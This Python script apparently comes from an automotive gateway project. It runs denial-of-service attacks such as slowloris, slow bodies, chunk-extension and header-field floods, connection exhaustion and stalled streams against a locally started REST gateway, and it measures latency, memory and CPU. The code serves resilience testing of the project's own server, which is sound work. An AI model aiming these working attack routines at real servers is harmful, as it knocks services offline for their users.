#!/usr/bin/env python3
"""Hostile REST clients against a freshly started tsro-gateway, with legitimate GETs beside them.

Not part of scripts/test or scripts/bench: a tool for measuring what an attack does. Run it in a
network namespace of its own (it adds fd00::2 ... fd00::6 to lo, and the stalled attack shrinks
the namespace's TCP buffers):
  unshare -rn sh -c 'PATH=$PATH:/usr/sbin:/sbin; ip link set lo up; \
      python3 bench/rest_attack.py --build-dir build/default --attack idle --count 1100'
Attacks:
  idle       connections that send nothing, --count per address of --sources (default ::1)
  slowloris  the same sending a request line, then a header byte a second
  body       the same sending a whole POST /CarBody head with Content-Length: 2, then one body byte
             --body-gap seconds later, never the second
  keepalive  kept-alive connections, each sending the first byte of a GET head, then every 0.7 s the
             rest of it and the first byte of the next (in one write with --one-write, else two);
             the fifth answer closes each
  streams    event-stream subscriptions read by one client at fd00::2, 40 idle connections beside
  stalled    16 event streams from ::1 that stop reading while every received PDU changes every
             2.5 s; prints the gateway's CPU-seconds
  trickle    --count bodies of 64 KB, then 30 of 8 KB, started and sent a byte every --trickle-gap
             seconds; a POST of 10 KB from ::1 every second
  addresses  --count idle connections from each of --addresses addresses (fd00::1:0 and on, added
             to lo), while ::1 holds --streams event streams (read), and beside them from ::1, when
             asked: --get-flood connections in a GET flood of the probe path and --post-flood in a POST
             flood of the rolling-ability switch (wrk, the next request as each answer comes),
             --pipelined connections of five pipelined POSTs each, --unread-streams event streams
             that are never read
  pipelined  the same as idle, each connection sending five pipelined POSTs to the rolling-ability
             switch as it opens (the fifth answer closes it)
  postflood  wrk with --count connections from ::1 POSTing to the rolling-ability switch, each the
             next as its answer comes: the workers' queue kept full (with --flood-get, GETs of it,
             which the pollers answer)
  chunked    --count connections from ::1, each a chunked POST to the switch behind a 6 KB header
             line (which grows its read buffer to hold what follows), then chunks of one byte each
             behind 60,000 bytes of chunk extensions, sent as fast as the socket takes them; with
             --idle, that many idle connections of ::1 beside them, each opened anew every --renew
             seconds (1.5), so that at the address's bound the flood's requests wait longest
  fast       --count connections from ::1 sending as fast as the socket takes in each of --phases
             in turn, the next at each reopening: head lines without end, POSTs to the switch with
             bodies of 64 KB one after another, chunk lines of 2,000 bytes of extensions, trailer
             lines without end, pipelined GETs; --idle as for chunked
  budget     --count connections from each of --sources, all opened at once, each the head of a POST
             to the switch announcing a body of 64 KB, 1 KB, 16 B or 1 B in turn that never comes,
             each opened again --reopen-after seconds (0.02) after the server closes it
  fields     --count connections from each of --sources, each the head of a POST of 4 KB made of
             1,000 empty fields ("a:"), announcing a body of 10 bytes that never comes
The addresses attack takes beside it, from ::1, --chunked and --fast connections of those two, and
--slow connections each of slowloris, body and keepalive. Addresses of --sources other than ::1 are
added to lo. With --probe-post the probe is a switch POST of 24 bytes instead of the GET, its head
padded to --probe-head bytes and its body to --probe-size; --post-size pads the POSTs of the wrk
floods.
Closed connections are reopened every 250 ms, or at once with --reopen fast. A GET of --probe-path
(/RollingAbility) from ::1 is sent every --probe-gap seconds (1) for --seconds (--probe interval,
each waited for up to 60 s), or on a new connection again at once after a failure (nothing within
5 s, or closed unanswered), else every 0.5 s (--probe retry); then SIGTERM is sent while the attack
still runs and the time to the gateway's exit is printed. With --probe first, a GET every
--probe-gap seconds on a new connection, each tried once and counted answered at its first try
when a 200 comes within 1 s.
"""
import argparse
import os
import select
import signal
import socket
import subprocess
import threading
import time

SERVICES = ["CruiseControl", "DrivingRange", "AWV", "LaneAssist", "CarBody", "DrivingProfileSelection",
            "RollingAbility", "Powertrain", "AuthenticTime", "ClampControl", "Immobilizer"]


def connect(source, blocking=False, timeout=None):
    """With `timeout`, a blocking socket whose connect, sends and receives wait that long at most."""
    s = socket.socket(socket.AF_INET6, socket.SOCK_STREAM)
    s.bind((source, 0))
    if timeout:
        s.settimeout(timeout)
    else:
        s.setblocking(blocking)
    try:
        s.connect(("::1", 8780))
    except BlockingIOError:
        pass
    except OSError:
        s.close()
        return None
    return s


class Flooder(threading.Thread):
    """`count` connections from `source`, each sending as fast as its socket takes it: a flood's
    start as it opens, then its repeat again and again, until the server ends it; opened again at
    once, connection i with the i-th of `floods` first, then the next at each reopening."""

    def __init__(self, source, count, floods):
        super().__init__(daemon=True)
        self.source, self.count = source, count
        # Each repeat repeated to a few hundred kilobytes: a send takes what the socket holds.
        self.floods = [(start, memoryview(repeat * max(1, (256 * 1024) // len(repeat) + 1)), len(repeat))
                       for start, repeat in floods]
        self.running = True
        self.opened = 0
        self.sent = 0

    def run(self):
        poller = select.poll()
        conns = {}  # fd -> [socket, slot, flood, bytes sent]
        turns = list(range(self.count))
        missing = list(range(self.count))
        while self.running:
            refused = []
            for slot in missing:
                s = connect(self.source)
                if s is None:
                    refused.append(slot)
                    continue
                self.opened += 1
                conns[s.fileno()] = [s, slot, self.floods[turns[slot] % len(self.floods)], 0]
                turns[slot] += 1
                poller.register(s, select.POLLIN | select.POLLOUT)
            missing = refused
            for fd, events in poller.poll(10):
                conn = conns[fd]
                s, slot, (start, repeat, unit), sent = conn
                ended = False
                if events & (select.POLLIN | select.POLLHUP | select.POLLERR):
                    try:
                        ended = not s.recv(65536)
                    except BlockingIOError:
                        pass
                    except OSError:
                        ended = True
                if not ended and events & select.POLLOUT:
                    rest = start[sent:] if sent < len(start) else repeat[(sent - len(start)) % unit:]
                    try:
                        n = s.send(rest)
                        conn[3] += n
                        self.sent += n
                    except BlockingIOError:
                        pass
                    except OSError:
                        ended = True
                if ended:
                    poller.unregister(fd)
                    del conns[fd]
                    missing.append(slot)
                    s.close()
        for conn in conns.values():
            conn[0].close()


def chunked_head(element, padding=0):
    return ("POST %s HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nX-Padding: %s\r\n"
            "Transfer-Encoding: chunked\r\n\r\n" % (element, "p" * padding)).encode()


def chunk_extensions(element):
    """Chunks of one byte, each behind 60,000 bytes of extensions; the 6 KB header line grows the
    connection's read buffer enough to hold such a chunk line."""
    return chunked_head(element, 6000), b"1;" + b"e" * 60000 + b"\r\nA\r\n"


def phases(element):
    line = b"x" * 100
    body = b'{"switchValue":"active"' + b" " * (65536 - 24) + b"}"
    post_head = ("POST %s HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: %d\r\n\r\n"
                 % (element, len(body))).encode()
    return {"head": (b"GET /RollingAbility HTTP/1.1\r\nHost: x\r\n", b"X-Line: " + line + b"\r\n"),
            "body": (b"", post_head + body),
            "chunks": (chunked_head(element), b"1;" + b"e" * 2000 + b"\r\nA\r\n"),
            "trailers": (chunked_head(element) + b"1\r\nA\r\n0\r\n", b"X-Trailer: " + line + b"\r\n"),
            "pipelined": (b"", b"GET /RollingAbility HTTP/1.1\r\nHost: x\r\n\r\n")}


class Held(threading.Thread):
    HEADS = {"slowloris": b"GET /RollingAbility HTTP/1.1\r\nHost: x\r\n",
             "body": b"POST /CarBody HTTP/1.1\r\nHost: x\r\nContent-Length: 2\r\n\r\n",
             "keepalive": b"G"}
    REST_OF_HEAD = b"ET /RollingAbility HTTP/1.1\r\nHost: x\r\n\r\n"
    KEPT_GAP = 0.7

    def __init__(self, sources, count, kind, fast=False, body_gap=4.5, one_write=False, request=b"", renew=0.0,
                 requests=(), reopen_after=0.0):
        """`count` connections from each of `sources` (an address or a list of them); with `renew`,
        each closed and opened anew once it has been open that many seconds. Of kind "requests",
        connection i sends requests[i % len(requests)] as it opens, and is opened again
        `reopen_after` seconds after the server closes it."""
        super().__init__(daemon=True)
        self.sources = [sources] if isinstance(sources, str) else list(sources)
        self.count, self.kind, self.fast, self.body_gap = count, kind, fast, body_gap
        self.renew = renew
        self.one_write = one_write
        self.heads = dict(self.HEADS, pipelined=request)
        self.requests = list(requests)
        self.reopen_after = reopen_after
        self.running = True
        self.opened = 0

    def run(self):
        socks = {}  # fd -> (socket, opened at, body byte sent)
        source_of = {}  # fd -> (the address it was opened from, its number)
        poller = select.poll()
        # (address, number, not before)
        missing = [(source, i, 0.0) for i, source in enumerate(
            source for source in self.sources for _ in range(self.count))]
        next_byte = time.monotonic()
        timed = self.kind in ("keepalive", "slowloris", "body")
        first = len(missing)
        while self.running:
            refused = []
            now = time.monotonic()
            for source, number, due in missing:
                if due > now:
                    refused.append((source, number, due))
                    continue
                s = connect(source)
                if s is None:
                    refused.append((source, number, due))
                    continue
                self.opened += 1
                head = self.requests[number % len(self.requests)] if self.requests else self.heads.get(self.kind)
                if head:
                    try:
                        s.send(head)
                    except OSError:
                        pass
                opened = time.monotonic()
                if self.renew and self.opened <= first:
                    # The first renewals spread over the period: newcomers come steadily.
                    opened -= self.renew * (self.opened - 1) / first
                socks[s.fileno()] = (s, opened, 0 if self.kind == "keepalive" else False)
                source_of[s.fileno()] = (source, number)
                poller.register(s, select.POLLIN)
            missing = refused
            for fd, _ in poller.poll(10 if self.fast else 0):
                s = socks[fd][0]
                try:
                    data = s.recv(65536)
                except OSError:
                    data = b""
                if not data:
                    poller.unregister(fd)
                    del socks[fd]
                    missing.append(source_of.pop(fd) + (time.monotonic() + self.reopen_after,))
                    s.close()
            if self.renew:
                now = time.monotonic()
                for fd, (s, opened, _) in list(socks.items()):
                    if now - opened >= self.renew:
                        poller.unregister(fd)
                        del socks[fd]
                        missing.append(source_of.pop(fd) + (0.0,))
                        s.close()
            if not timed:
                if not self.fast:
                    time.sleep(0.25)
                continue
            now = time.monotonic()
            send_byte = self.kind == "slowloris" and now >= next_byte
            if send_byte:
                next_byte += 1
            for fd, (s, opened, sent) in list(socks.items()):
                if self.kind == "keepalive":
                    # `sent`: the heads completed so far on it
                    if now < opened + self.KEPT_GAP * (sent + 1):
                        continue
                    try:
                        if self.one_write:
                            s.send(self.REST_OF_HEAD + b"G")
                        else:
                            s.send(self.REST_OF_HEAD)
                            s.send(b"G")
                    except OSError:
                        pass
                    socks[fd] = (s, opened, sent + 1)
                elif send_byte or (self.kind == "body" and not sent and now >= opened + self.body_gap):
                    try:
                        s.send(b"X")
                    except OSError:
                        pass
                    socks[fd] = (s, opened, True)
            if not self.fast:
                time.sleep(0.25)
        for s, _, _ in socks.values():
            s.close()


def get(path, source="::1", accept=None, timeout=60.0, request=None):
    """(status line, seconds); status '-' when nothing came. With `request`, that is sent instead."""
    start = time.monotonic()
    # The connect too: a server that does not accept leaves its queue full and SYNs unanswered,
    # which a connect would retry for minutes.
    s = connect(source, timeout=timeout)
    if s is None:
        return "-", time.monotonic() - start
    head = request or ("GET %s HTTP/1.1\r\nHost: x\r\n%sConnection: close\r\n\r\n" % (
        path, "Accept: %s\r\n" % accept if accept else "")).encode()
    try:
        s.sendall(head)
        data = s.recv(4096)
    except OSError:
        data = b""
    s.close()
    line = data.split(b"\r\n", 1)[0].decode(errors="replace") if data else "-"
    return line, time.monotonic() - start


def drain(streams):
    """Reads the event streams until each ends."""
    poller = select.poll()
    by_fd = {s.fileno(): s for s in streams}
    for fd in by_fd:
        poller.register(fd, select.POLLIN)
    while True:
        for fd, _ in poller.poll(1000):
            try:
                if not by_fd[fd].recv(65536):
                    poller.unregister(fd)
            except OSError:
                poller.unregister(fd)


def status(gw):
    fields = {}
    for line in open("/proc/%d/status" % gw.pid):
        key, _, value = line.partition(":")
        fields[key] = value.split()[0] if value.split() else ""
    return fields


def cpu_seconds(gw):
    f = open("/proc/%d/stat" % gw.pid).read().rsplit(")", 1)[1].split()
    return (int(f[11]) + int(f[12])) / os.sysconf("SC_CLK_TCK")


def random_round(build_dir):
    """Every received PDU once with random bytes, in two datagrams."""
    import json
    matrix = json.load(open(os.path.join(os.path.dirname(__file__), "../classic_stack/config/com_matrix.json")))
    args = ["%s:%s" % (p["header"], os.urandom(p["length"]).hex()) for p in matrix["rx_ipdus"]]
    send = os.path.join(build_dir, "tools/tsro-pdu-send")
    subprocess.run([send, "-q"] + args[:60], check=True)
    subprocess.run([send, "-q"] + args[60:], check=True)


def element_path():
    s = connect("::1", blocking=True)
    s.sendall(b"GET /RollingAbility/switchControls HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n")
    data = b""
    while True:
        chunk = s.recv(65536)
        if not chunk:
            break
        data += chunk
    s.close()
    prefix = b"/RollingAbility/switchControls/"
    at = data.find(prefix)
    return data[at:at + len(prefix) + 36].decode()


def post(path, body, timeout=10.0):
    s = connect("::1", blocking=True)
    s.settimeout(timeout)
    try:
        s.sendall(("POST %s HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: %d\r\n"
                   "Connection: close\r\n\r\n" % (path, len(body))).encode() + body)
        data = s.recv(4096)
    except OSError:
        data = b""
    s.close()
    return data.split(b"\r\n", 1)[0].decode(errors="replace") if data else "-"


def main():
    p = argparse.ArgumentParser()
    p.add_argument("--build-dir", required=True)
    p.add_argument("--attack", choices=["idle", "slowloris", "body", "keepalive", "streams", "stalled", "trickle",
                                        "addresses", "pipelined", "postflood", "chunked", "fast", "budget",
                                        "fields"], required=True)
    p.add_argument("--count", type=int, default=200)
    p.add_argument("--sources", default="::1", help="comma-separated client addresses of idle, slowloris and body")
    p.add_argument("--seconds", type=int, default=20)
    p.add_argument("--probe", choices=["interval", "retry", "first"], default="interval")
    p.add_argument("--addresses", type=int, default=4200, help="addresses: how many, fd00::1:0 and on")
    p.add_argument("--streams", type=int, default=1, help="addresses: the event streams ::1 holds")
    p.add_argument("--get-flood", type=int, default=0, help="addresses: ::1 connections in a GET flood")
    p.add_argument("--post-flood", type=int, default=0, help="addresses: ::1 connections in a POST flood")
    p.add_argument("--pipelined", type=int, default=0, help="addresses: ::1 connections of five pipelined POSTs")
    p.add_argument("--unread-streams", type=int, default=0, help="addresses: ::1 event streams never read")
    p.add_argument("--flood-get", action="store_true", help="postflood: GETs in place of the POSTs")
    p.add_argument("--chunked", type=int, default=0, help="addresses: ::1 connections of the chunked attack")
    p.add_argument("--fast", type=int, default=0, help="addresses: ::1 connections of the fast attack")
    p.add_argument("--slow", type=int, default=0, help="addresses: ::1 connections each of slowloris, body, keepalive")
    p.add_argument("--idle", type=int, default=0, help="chunked, fast: idle ::1 connections beside it")
    p.add_argument("--renew", type=float, default=1.5, help="chunked, fast: seconds after which each idle one is opened anew")
    p.add_argument("--phases", default="head,body,chunks,trailers,pipelined", help="fast: the phases, in turn")
    p.add_argument("--trickle-gap", type=float, default=4.9)
    p.add_argument("--body-gap", type=float, default=4.5)
    p.add_argument("--reopen", choices=["250ms", "fast"], default="250ms")
    p.add_argument("--one-write", action="store_true", help="keepalive: the rest of a head and the next's first byte at once")
    p.add_argument("--probe-path", default="/RollingAbility")
    p.add_argument("--probe-gap", type=float, default=1.0, help="--probe interval and first: seconds between GETs")
    p.add_argument("--post-size", type=int, default=0,
                   help="postflood and --post-flood: the switch POST's body padded to this many bytes")
    p.add_argument("--probe-head", type=int, default=0, help="--probe-post: its head padded to this many bytes")
    p.add_argument("--probe-size", type=int, default=0, help="--probe-post: its body padded to this many bytes")
    p.add_argument("--probe-post", action="store_true",
                   help="the probe is a switch POST of 24 bytes from ::1 instead of the GET")
    p.add_argument("--reopen-after", type=float, default=0.02, help="budget: seconds from a close to the reopening")
    a = p.parse_args()

    extra = ["fd00::%d" % i for i in range(2, 7)] + [x for x in a.sources.split(",") if x != "::1"]
    subprocess.run("; ".join("ip -6 addr add %s/128 dev lo nodad" % x for x in extra),
                   shell=True, stderr=subprocess.DEVNULL)
    many = ["fd00::1:%x" % i for i in range(a.addresses if a.attack == "addresses" else 0)]
    if many:
        subprocess.run(["ip", "-6", "-batch", "-"], input="".join("addr replace %s/128 dev lo nodad\n" % address
                                                                   for address in many).encode(), check=True)
    if a.attack == "stalled":
        for name in ("tcp_wmem", "tcp_rmem"):
            with open("/proc/sys/net/ipv4/" + name, "w") as f:
                f.write("4096 4096 4096")
    log = open("/tmp/rest_attack_gateway.log", "w")
    gw = subprocess.Popen([os.path.join(a.build_dir, "core/tsro-gateway")], stdout=log, stderr=subprocess.STDOUT)
    time.sleep(3)
    subprocess.run([os.path.join(a.build_dir, "tools/tsro-pdu-send"), "-q", "0x00000219:0201020200"], check=True)
    time.sleep(1)
    hwm0 = status(gw)["VmHWM"]

    held = []
    streams = []
    floods = []

    def padded(body, size):
        return body[:-1] + b" " * max(0, size - len(body)) + body[-1:]

    def wrk(count, path, posting):
        script = "/tmp/rest_attack_post.lua"
        with open(script, "w") as f:
            f.write('wrk.method = "POST"\nwrk.body = \'%s\'\n'
                    'wrk.headers["Content-Type"] = "application/json"\n'
                    % padded(b'{"switchValue":"active"}', a.post_size).decode())
        command = ["wrk", "-t2", "-c%d" % count, "-d%ds" % (a.seconds + 5), "http://[::1]:8780" + path]
        if posting:
            command[1:1] = ["-s", script]
        floods.append(subprocess.Popen(command, stdout=subprocess.PIPE, stderr=subprocess.STDOUT, text=True))

    def pipelined_posts():
        body = b'{"switchValue":"active"}'
        return ("POST %s HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: %d\r\n\r\n"
                % (element_path(), len(body))).encode() + body
    def flooder(kind, count):
        element = element_path()
        table = phases(element)
        return Flooder("::1", count, [chunk_extensions(element)] if kind == "chunked" else
                       [table[name] for name in a.phases.split(",")])
    if a.attack == "streams":
        for _ in range(a.count):
            s = connect("fd00::2", blocking=True)
            s.sendall(b"GET /RollingAbility/switchControls HTTP/1.1\r\nHost: x\r\nAccept: text/event-stream\r\n\r\n")
            streams.append(s)
        time.sleep(1)
        answers = []
        for s in streams:
            s.settimeout(2)
            try:
                answers.append(s.recv(4096).split(b"\r\n", 1)[0].decode())
            except OSError:
                answers.append("-")
        threading.Thread(target=drain, args=(streams,), daemon=True).start()
        print("attacker fd00::2: %d subscriptions, %d answered 200" % (a.count, sum(x.endswith(" 200 OK") for x in answers)))
        others = [get("/" + svc, accept="text/event-stream", timeout=5)[0] for svc in SERVICES]
        print("another client (::1), one subscription on each of the 11 services: %s" % (
            ", ".join("%s x%d" % (st, others.count(st)) for st in sorted(set(others)))))
        held.append(Held("::1", 40, "idle"))
    elif a.attack == "stalled":
        for i in range(16):
            s = socket.socket(socket.AF_INET6, socket.SOCK_STREAM)
            s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 1)
            s.connect(("::1", 8780))
            s.sendall(("GET /%s HTTP/1.1\r\nHost: x\r\nAccept: text/event-stream\r\n\r\n"
                       % SERVICES[i % len(SERVICES)]).encode())
            streams.append(s)
        time.sleep(0.5)
        before, start = cpu_seconds(gw), time.monotonic()
        for r in range(int(a.seconds / 2.5)):
            random_round(a.build_dir)
            time.sleep(max(0.0, start + (r + 1) * 2.5 - time.monotonic()))
        print("stalled x16: the gateway spent %.2f CPU-seconds in %.1f s" % (
            cpu_seconds(gw) - before, time.monotonic() - start))
    elif a.attack == "trickle":
        element = element_path()
        body = b'{"switchValue":"active"' + b" " * 10240 + b"}"
        print("a 10 KB POST before the attack: %s" % post(element, body))
        trickles = []
        # Then 30 of 8 KB, which take what the large ones leave of the shared budget.
        for count, length in ((a.count, 65536), (30, 8192)):
            head = ("POST %s HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: %d\r\n\r\n{"
                    % (element, length)).encode()
            for _ in range(count):
                s = connect("::1", blocking=True)
                s.sendall(head)
                s.setblocking(False)
                trickles.append(s)
        start = time.monotonic()
        answers = {}
        statuses = []
        next_byte, next_post = start + a.trickle_gap, start + 1
        while time.monotonic() < start + a.seconds:
            time.sleep(max(0.0, min(next_byte, next_post) - time.monotonic()))
            for s in trickles:
                if s.fileno() not in answers:
                    try:
                        data = s.recv(512)
                        answers[s.fileno()] = (data.split(b"\r\n", 1)[0].decode() if data else "closed",
                                               time.monotonic() - start)
                    except BlockingIOError:
                        pass
                    except OSError:
                        answers[s.fileno()] = ("reset", time.monotonic() - start)
            if time.monotonic() >= next_byte:
                for s in trickles:
                    if s.fileno() not in answers:
                        try:
                            s.send(b" ")
                        except OSError:
                            pass
                next_byte += a.trickle_gap
            if time.monotonic() >= next_post:
                statuses.append((round(time.monotonic() - start, 1), post(element, body)))
                next_post += 1
        kinds = {}
        for line, at in answers.values():
            kinds.setdefault(line, []).append(at)
        print("trickle x%d for %d s: %s; %d never answered" % (len(trickles), a.seconds, ", ".join(
            "%s x%d (at %.1f-%.1f s)" % (k, len(v), min(v), max(v)) for k, v in sorted(kinds.items())),
            len(trickles) - len(answers)))
        print("10 KB POSTs beside them: %s" % ", ".join("%.0f s %s" % (t, st.split(" ", 2)[1] if " " in st else st)
                                                         for t, st in statuses))
        for s in trickles:
            s.close()
    elif a.attack == "addresses":
        for _ in range(a.streams):
            s = connect("::1", blocking=True)
            s.sendall(b"GET /RollingAbility/switchControls HTTP/1.1\r\nHost: x\r\nAccept: text/event-stream\r\n\r\n")
            streams.append(s)
        threading.Thread(target=drain, args=(streams,), daemon=True).start()
        held.append(Held(many, a.count, "idle", a.reopen == "fast"))
        if a.get_flood:
            wrk(a.get_flood, a.probe_path, False)
        if a.post_flood:
            wrk(a.post_flood, element_path(), True)
        if a.pipelined:
            held.append(Held("::1", a.pipelined, "pipelined", a.reopen == "fast", request=pipelined_posts() * 5))
        for _ in range(a.unread_streams):
            s = connect("::1", blocking=True)
            s.sendall(b"GET /RollingAbility/switchControls HTTP/1.1\r\nHost: x\r\nAccept: text/event-stream\r\n\r\n")
            streams.append(s)
        for kind in ("slowloris", "body", "keepalive") if a.slow else ():
            held.append(Held("::1", a.slow, kind, a.reopen == "fast", a.body_gap))
        if a.chunked:
            held.append(flooder("chunked", a.chunked))
        if a.fast:
            held.append(flooder("fast", a.fast))
    elif a.attack in ("chunked", "fast"):
        held.append(flooder(a.attack, a.count))
        if a.idle:
            held.append(Held("::1", a.idle, "idle", True, renew=a.renew))
    elif a.attack == "budget":
        element = element_path()
        heads = [("POST %s HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: %d\r\n\r\n"
                  % (element, length)).encode() for length in (65536, 1024, 16, 1)]
        for source in a.sources.split(","):
            held.append(Held(source, a.count, "requests", True, requests=heads, reopen_after=a.reopen_after))
    elif a.attack == "fields":
        head = b"POST /CarBody HTTP/1.1\r\nContent-Length: 10\r\n" + b"a:\r\n" * 1000 + b"\r\n"
        for source in a.sources.split(","):
            held.append(Held(source, a.count, "requests", a.reopen == "fast", requests=[head]))
    elif a.attack == "pipelined":
        for source in a.sources.split(","):
            held.append(Held(source, a.count, "pipelined", a.reopen == "fast", request=pipelined_posts() * 5))
    elif a.attack == "postflood":
        wrk(a.count, element_path(), not a.flood_get)
    else:
        for source in a.sources.split(","):
            held.append(Held(source, a.count, a.attack, a.reopen == "fast", a.body_gap, a.one_write))
    for h in held:
        h.start()
    time.sleep(2 if a.attack in ("addresses", "pipelined", "postflood", "chunked", "budget", "fields") else 1)
    probe_request = None
    if a.probe_post:
        body = padded(b'{"switchValue":"active"}', a.probe_size)
        head = ("POST %s HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: %d\r\n"
                "Connection: close\r\n" % (element_path(), len(body)))
        if a.probe_head > len(head) + 11:
            head += "X-Pad: " + "p" * (a.probe_head - len(head) - 11) + "\r\n"
        probe_request = (head + "\r\n").encode() + body

    if a.attack not in ("stalled", "trickle"):
        results = []
        waits = []  # retry: from a GET's first try to its answer
        if a.probe == "first":
            end = time.monotonic() + a.seconds
            while time.monotonic() < end:
                sent = time.monotonic()
                results.append(get(a.probe_path, timeout=1, request=probe_request))
                time.sleep(max(0.0, sent + a.probe_gap - time.monotonic()))
            firsts = sum(1 for line, sec in results if line.startswith("HTTP/1.1 200") and sec < 1)
            print("first tries: %d of %d answered 200 within 1 s (%.1f %%)" % (
                firsts, len(results), 100.0 * firsts / max(1, len(results))))
        elif a.probe == "retry":
            end = time.monotonic() + a.seconds
            first = time.monotonic()
            firsts = [0, 0]  # GETs, and those answered at their first try
            tried = 0
            while time.monotonic() < end:
                r = get(a.probe_path, timeout=5, request=probe_request)
                results.append(r)
                tried += 1
                if r[0].startswith("HTTP/1.1 200"):
                    waits.append(time.monotonic() - first)
                    firsts[0] += 1
                    firsts[1] += tried == 1
                    tried = 0
                    time.sleep(0.5)
                    first = time.monotonic()
        else:
            lock = threading.Lock()

            def probe():
                r = get(a.probe_path, request=probe_request)
                with lock:
                    results.append(r)

            probes = []
            end = time.monotonic() + a.seconds
            while time.monotonic() < end:
                t = threading.Thread(target=probe, daemon=True)
                t.start()
                probes.append(t)
                time.sleep(a.probe_gap)
            for t in probes:
                t.join(70)
        served = sorted(sec for line, sec in results if line.startswith("HTTP/1.1 200"))
        unanswered = sum(1 for line, _ in results if line == "-")
        print("attack %s x%d from %s: %d GETs of %s sent, %d answered 200, %d closed unanswered or not answered "
              "within the wait%s" % (
            a.attack, a.count, a.sources, len(results), a.probe_path, len(served), unanswered,
            "; latency median %.0f ms, max %.0f ms" % (served[len(served) // 2] * 1000, served[-1] * 1000)
            if served else ""))
        if waits:
            waits.sort()
            print("retried until answered: median %.0f ms, max %.0f ms from the first try; %d of %d answered at "
                  "their first try" % (waits[len(waits) // 2] * 1000, waits[-1] * 1000, firsts[1], firsts[0]))
    hwm1 = status(gw)["VmHWM"]
    print("VmHWM %s -> %s kB; connections opened by the attack: %d" % (hwm0, hwm1, sum(h.opened for h in held)))
    flooded = sum(h.sent for h in held if isinstance(h, Flooder))
    if flooded:
        print("sent as fast as the sockets took it: %.1f MB" % (flooded / 1e6))
    for flood in floods:
        flood.send_signal(signal.SIGINT)  # wrk prints what it did so far
        out = flood.communicate()[0]
        rate = [line.strip() for line in out.splitlines() if "Requests/sec" in line or "Socket errors" in line]
        print("wrk beside it: %s" % "; ".join(rate))
    made_room = [l for l in open("/tmp/rest_attack_gateway.log") if "closed to make room" in l]
    if made_room:
        print("last line on connections closed to make room: %s" % made_room[-1].strip())
    start = time.monotonic()
    gw.terminate()
    try:
        rc = gw.wait(20)
    except subprocess.TimeoutExpired:
        gw.kill()
        rc = gw.wait()
    print("SIGTERM to exit during the attack: %.0f ms, exit code %d" % ((time.monotonic() - start) * 1000, rc))
    for h in held:
        h.running = False
    for s in streams:
        s.close()
    return 0


if __name__ == "__main__":
    raise SystemExit(main())
